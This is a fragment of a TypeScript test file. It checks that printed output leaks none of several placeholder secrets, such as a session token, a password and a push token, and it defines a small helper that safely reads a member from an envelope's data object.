    for (const secret of [sessionToken, 'pw-secret', 'push-token-1', 'Ali', '3333'])
      expect(printed).not.toContain(secret);
  });
});

/**
 * Reads one member of an envelope's data, and gives undefined when the data is missing, null, a
 * plain value or a list. The list needs its own check because typeof calls it an object too.
 */
function memberOf(envelope: Envelope | undefined, key: string): unknown {
  const data = envelope?.data;
  return data && typeof data === 'object' && !Array.isArray(data) ? data[key] : undefined;
}
